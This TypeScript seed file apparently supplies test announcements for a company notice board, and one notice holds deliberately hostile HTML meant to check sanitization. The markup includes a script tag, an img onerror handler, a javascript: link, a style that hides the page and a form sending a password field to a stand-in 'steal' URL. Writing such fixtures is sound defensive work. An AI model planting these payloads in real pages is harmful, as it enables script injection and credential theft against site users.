/**
 * The company's announcements: 23, newest first, in three categories. The first carries the markup a
 * careless editor (or an attacker) may paste: a script, an image with an error handler, a frame, a
 * "javascript:" link and a style sheet beside the ordinary paragraphs, table, picture and links; it
 * and the second each hold a PDF named "防疫手册.pdf" (different files), the first also a picture.
 * Some announcements have no tags, one an empty tag text, one a content of markup only.
 */

export interface NoticeAttachmentSeed {
  /** Which seeded file: the key of `NOTICE_FILES`. */
  file: keyof typeof NOTICE_FILES;
}

export interface Notice {
  id: number;
  categ_name: string;
  title: string;
  tag_ids?: string;
  content: string;
  create_date: string;
  attachments: NoticeAttachmentSeed[];
}

export const FIRST_NOTICE_ID = 7001;

/** A 1×1 picture. */
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==',
  'base64',
);
const pdf = (text: string) =>
  `%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n` +
  `3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]>>endobj\n% ${text}\ntrailer<</Root 1 0 R>>\n%%EOF\n`;

/** The files behind the attachments, written once per gateway. */
export const NOTICE_FILES = {
  layout: { name: '猪场布局.png', mime: 'image/png', body: PNG },
  manualA: { name: '防疫手册.pdf', mime: 'application/pdf', body: pdf('manual of notice 7001') },
  manualB: { name: '防疫手册.pdf', mime: 'application/pdf', body: pdf('manual of notice 7002') },
} as const;

export const HOSTILE_MARKUP =
  '<p>各位同事：<b>本周起</b>执行新的消毒制度。</p>' +
  '<script>window.__noticeScript = "ran"</script>' +
  '<style>body { display: none }</style>' +
  '<img src="missing.png" onerror="window.__noticeScript = \'onerror\'">' +
  '<iframe src="https://example.com/frame"></iframe>' +
  '<form action="https://example.com/steal"><input name="pwd"></form>' +
  '<p><a href="javascript:window.__noticeScript=\'link\'">点此领取</a></p>' +
  '<table><tr><td>消毒频次</td><td>每日两次</td></tr></table>' +
  '<p><img src="https://example.com/notice.png" alt="示意图"></p>' +
  '<p><a href="https://example.com/rules">制度全文</a></p>';

const CATEGORIES = ['公司公告', '防疫通知', '行业资讯'];

export function makeNoticeSeed(): Notice[] {
  const out: Notice[] = [];
  for (let i = 0; i < 23; i++) {
    const id = FIRST_NOTICE_ID + i;
    const day = String(28 - i).padStart(2, '0');
    const n: Notice = {
      id,
      categ_name: CATEGORIES[i % CATEGORIES.length],
      title: `第${i + 1}号通知`,
      content: `<p>第${i + 1}号通知的<b>正文</b>。</p>`,
      create_date: `2026-12-${day} 09:00:00`,
      attachments: [],
    };
    // Every third has tags; one has an empty tag text; the rest send none.
    if (i % 3 === 0) n.tag_ids = i % 2 === 0 ? '重要,防疫' : '制度';
    if (i === 4) n.tag_ids = '';
    out.push(n);
  }
  out[0] = {
    ...out[0],
    title: '消毒制度调整',
    content: HOSTILE_MARKUP,
    attachments: [{ file: 'layout' }, { file: 'manualA' }],
  };
  out[1] = { ...out[1], title: '防疫手册更新', attachments: [{ file: 'manualB' }] };
  out[2] = { ...out[2], title: '图片通知', content: '<p><br></p><img src="https://example.com/a.png">' };
  return out;
}
